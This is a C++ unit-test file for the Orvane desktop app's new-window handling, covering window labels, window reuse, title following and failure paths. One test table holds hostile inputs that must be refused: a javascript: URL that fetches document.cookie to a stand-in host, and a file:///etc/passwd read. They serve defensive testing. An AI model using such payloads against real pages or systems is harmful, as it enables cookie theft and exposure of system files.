#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "fake_shell.hpp"
#include "new_windows.hpp"
#include "page_script.hpp"
#include "shell/local_origin.hpp"
#include "window_label.hpp"

namespace {

using State = shell::detail::AppState;

// Position and size start out unset, and the address must parse. The empty request state only has
// to be non-null, so that a test can tell whether the builder took it over.
shell::NewWindowRequest request_for(const std::string& address,
                                    const std::string& opener = "http://servidor/tela") {
  return {shell::Url::parse(address).value(), std::nullopt, std::nullopt,
          std::make_shared<shell::detail::RequestState>(), opener};
}

}  // namespace

TEST(NewWindow, BuildsAWindowWithTheProgramSettings) {
  FakeShell shell;
  auto request = request_for("http://192.168.1.140:8080/relatorios/diario?dia=1");
  request.position = shell::Position{120, 80};
  request.size = shell::Size{400, 300};

  const auto response = orvane::handle_new_window(shell.app, request);

  ASSERT_TRUE(response.created);
  // The label is "j" followed by the path with its separator as a hyphen; server, port and query
  // do not enter it.
  EXPECT_EQ(response.created->label(), "jrelatorios-diario");
  ASSERT_EQ(shell.state->built.size(), 1u);
  const auto& builder = shell.state->built.front();
  EXPECT_EQ(State::label(builder), "jrelatorios-diario");
  // The requesting web view loads the page into the window it is handed.
  const auto* content = std::get_if<shell::Url>(&State::content(builder));
  ASSERT_NE(content, nullptr);
  EXPECT_EQ(content->text(), "about:blank");
  EXPECT_TRUE(State::took_request(builder));
  ASSERT_TRUE(State::position(builder));
  EXPECT_EQ(State::position(builder)->x, 120);
  EXPECT_EQ(State::position(builder)->y, 80);
  // The size a request asks for gives way to the program's.
  ASSERT_TRUE(State::inner_size(builder));
  EXPECT_EQ(State::inner_size(builder)->width, 1600);
  EXPECT_EQ(State::inner_size(builder)->height, 950);
  EXPECT_FALSE(State::min_inner_size(builder));
  EXPECT_EQ(State::title(builder), "Orvane");
  EXPECT_EQ(State::script(builder), std::string(orvane::page_script));
  // Nothing is asked of any window beyond building this one.
  EXPECT_TRUE(shell.state->calls.empty());
}

TEST(NewWindow, FollowsItsDocumentTitleKeepsItWhileUntitledAndIgnoresAFailure) {
  FakeShell shell;
  auto request = request_for("http://servidor/relatorios");
  auto window = orvane::handle_new_window(shell.app, request).created;
  ASSERT_TRUE(window);
  // This reference into the vector of builders holds only while no further window is built.
  const auto& follow = State::title_handler(shell.state->built.front());
  ASSERT_TRUE(follow);

  follow(*window, "Relat\xC3\xB3rio do dia");
  // The next document starts untitled: the window keeps the last title.
  follow(*window, "");
  // The call is logged before it fails, so "Outro" still appears below. The empty title must leave
  // no entry at all.
  shell.state->failing.insert("set_title");
  follow(*window, "Outro");
  EXPECT_EQ(shell.state->calls,
            (std::vector<std::string>{"jrelatorios set_title Relat\xC3\xB3rio do dia",
                                      "jrelatorios set_title Outro"}));
}

TEST(NewWindow, ReusesTheOpenWindowOfTheSameLabel) {
  FakeShell shell;
  auto first = request_for("http://10.0.0.1/relatorios/diario?dia=1");
  ASSERT_TRUE(orvane::handle_new_window(shell.app, first).created);

  // Same path on another server, with another query: the same window.
  auto second = request_for("http://10.0.0.2:8080/relatorios_diario/?dia=2");
  const auto response = orvane::handle_new_window(shell.app, second);

  EXPECT_FALSE(response.created);
  EXPECT_EQ(shell.state->built.size(), 1u);
  EXPECT_EQ(shell.state->calls,
            (std::vector<std::string>{
                "jrelatorios-diario navigate http://10.0.0.2:8080/relatorios_diario/?dia=2",
                "jrelatorios-diario show", "jrelatorios-diario focus"}));
}

// The failing operations are still logged, so the full list of three in order shows that no
// failure cut the sequence short. The bare path "/" gives the label "j".
TEST(NewWindow, TriesEveryStepOnAnOpenWindowWhateverFails) {
  const std::vector<std::string> failing_sets[] = {
      {"navigate"}, {"show"}, {"focus"}, {"navigate", "show", "focus"}};
  for (const auto& failing : failing_sets) {
    FakeShell shell;
    shell.state->open("j");
    shell.state->failing.insert(failing.begin(), failing.end());
    auto request = request_for("http://servidor/");

    EXPECT_FALSE(orvane::handle_new_window(shell.app, request).created);
    EXPECT_EQ(shell.state->calls,
              (std::vector<std::string>{"j navigate http://servidor/", "j show", "j focus"}))
        << failing.front() << " failing, of " << failing.size();
    EXPECT_TRUE(shell.state->built.empty());
  }
}

TEST(NewWindow, DeniesWhenTheWindowCannotBeBuilt) {
  FakeShell shell;
  shell.state->failing.insert("build");
  auto request = request_for("http://servidor/relatorios");
  EXPECT_FALSE(orvane::handle_new_window(shell.app, request).created);
  // A refused build must not leave a window behind, or the next request for this address would
  // find it.
  EXPECT_TRUE(shell.state->windows.empty());
}

TEST(NewWindow, AClosedWindowIsBuiltAgain) {
  FakeShell shell;
  auto first = request_for("http://servidor/relatorios");
  ASSERT_TRUE(orvane::handle_new_window(shell.app, first).created);
  // Closes through the state and not through a window handle, so nothing is logged and the calls
  // can be expected empty at the end.
  shell.state->close("jrelatorios");

  auto again = request_for("http://servidor/relatorios");
  EXPECT_TRUE(orvane::handle_new_window(shell.app, again).created);
  EXPECT_EQ(shell.state->built.size(), 2u);
  EXPECT_TRUE(shell.state->calls.empty());
}

TEST(NewWindow, WindowsOpenedFromANewWindowFollowTheSameRules) {
  FakeShell shell;
  auto first = request_for("http://servidor/relatorios");
  ASSERT_TRUE(orvane::handle_new_window(shell.app, first).created);
  // A copy, not a reference: the build made through this handler appends to the vector of builders
  // and may move the one it came from.
  const auto handler = State::new_window_handler(shell.state->built.front());
  ASSERT_TRUE(handler);

  auto from_new_window = request_for("http://servidor/grade?canal=2");
  const auto created = handler(shell.app, from_new_window);
  ASSERT_TRUE(created.created);
  EXPECT_EQ(created.created->label(), "jgrade");

  // The query differs but the label is again "jgrade", so the window just built is reused.
  auto repeated = request_for("http://servidor/grade?canal=3");
  EXPECT_FALSE(handler(shell.app, repeated).created);
  EXPECT_EQ(shell.state->calls,
            (std::vector<std::string>{"jgrade navigate http://servidor/grade?canal=3",
                                      "jgrade show", "jgrade focus"}));
}

TEST(NewWindow, AnOpenWindowGoesOnlyWhereTheAskingPageCouldGo) {
  const std::string start_page = std::string(shell::local_origin) + "/index.html";
  struct Case {
    std::string address;
    std::string opener;
    bool followed;
  };
  const Case cases[] = {
      {"http://outro:8080/", "http://servidor/tela", true},
      {"https://outro/", "http://servidor/tela", true},
      {start_page + "?x=1", start_page, true},
      // Once ran in the page of another server that the window "j" showed.
      {"javascript:/-/?fetch('//mal/'+document.cookie):0", "http://servidor/tela", false},
      {"javascript:/-/?0:1", start_page, false},
      {"file:///etc/passwd", "http://servidor/tela", false},
      {start_page + "?x=1", "http://servidor/tela", false},
      {start_page + "?x=1", "", false},
      {"data:text/html,<b>x</b>", "http://servidor/tela", false},
      {"blob:http://servidor/5a1e", "http://servidor/tela", false},
  };
  for (const auto& c : cases) {
    FakeShell shell;
    auto request = request_for(c.address, c.opener);
    const std::string label = orvane::window_label(request.url);
    shell.state->open(label);
    EXPECT_FALSE(orvane::handle_new_window(shell.app, request).created) << c.address;
    std::vector<std::string> expected{label + " show", label + " focus"};
    if (c.followed) expected.insert(expected.begin(), label + " navigate " + c.address);
    EXPECT_EQ(shell.state->calls, expected) << c.address << " from " << c.opener;
  }
}

TEST(NewWindow, AWindowNoDocumentCanReachIsGivenToTheDocumentThatAsks) {
  // The main window shows document 6 now; 5 was there before it; the window
  // "jrelatorio" shows its own document 9.
  struct Case {
    const char* what;
    shell::DocumentId opened_by;
    shell::DocumentId asking;
    std::vector<std::string> calls;  // what became of the open window
    bool created;
  };
  const std::vector<std::string> reused{"jrelatorio navigate http://servidor/relatorio",
                                        "jrelatorio show", "jrelatorio focus"};
  // Document 5 is on no window, so a window opened by it is replaced, except when its own document
  // 9 asks, which would close the asking page. An opener of 0 means no document, so that window is
  // reused whoever asks.
  const Case cases[] = {
      {"its opener still holds it", 6, 6, reused, false},
      {"another window's document asks while its opener holds it", 6, 7, reused, false},
      {"no page's request opened it", 0, 6, reused, false},
      {"its opener is gone, its own document asks", 5, 9, reused, false},
      {"its opener is gone", 5, 6, {"jrelatorio close"}, true},
      {"its opener is gone, another window asks", 5, 7, {"jrelatorio close"}, true},
  };
  for (const auto& c : cases) {
    FakeShell shell;
    shell.state->open("principal", 6);
    shell.state->open("jgrade", 7);
    // Leaves documents 6, 7 and 9 shown and 5 shown nowhere, which is what makes 5 the opener that
    // is gone.
    shell.state->open("jrelatorio", 9, c.opened_by);
    auto request = request_for("http://servidor/relatorio");
    request.opener_document = c.asking;

    const auto response = orvane::handle_new_window(shell.app, request);

    // In the replaced rows the close is the one logged call, as building is not logged. It must
    // take effect before the build, because the fake refuses a label still in its map.
    EXPECT_EQ(shell.state->calls, c.calls) << c.what;
    ASSERT_EQ(response.created.has_value(), c.created) << c.what;
    if (!c.created) continue;
    EXPECT_EQ(response.created->label(), "jrelatorio") << c.what;
    // The new window belongs to the document that asked, so a later request finds its opener
    // present while that document is still shown.
    EXPECT_EQ(response.created->opened_by(), c.asking) << c.what;
  }
}

// Document 5 is gone, so a close is tried first. When it fails the label stays taken, and the
// handler falls back to the usual three steps without trying to build.
TEST(NewWindow, AWindowThatWillNotCloseIsReusedAsBefore) {
  FakeShell shell;
  shell.state->open("principal", 6);
  shell.state->open("jrelatorio", 9, 5);
  shell.state->failing.insert("close");
  auto request = request_for("http://servidor/relatorio");
  request.opener_document = 6;

  EXPECT_FALSE(orvane::handle_new_window(shell.app, request).created);
  EXPECT_EQ(
      shell.state->calls,
      (std::vector<std::string>{"jrelatorio close", "jrelatorio navigate http://servidor/relatorio",
                                "jrelatorio show", "jrelatorio focus"}));
  EXPECT_TRUE(shell.state->built.empty());
}
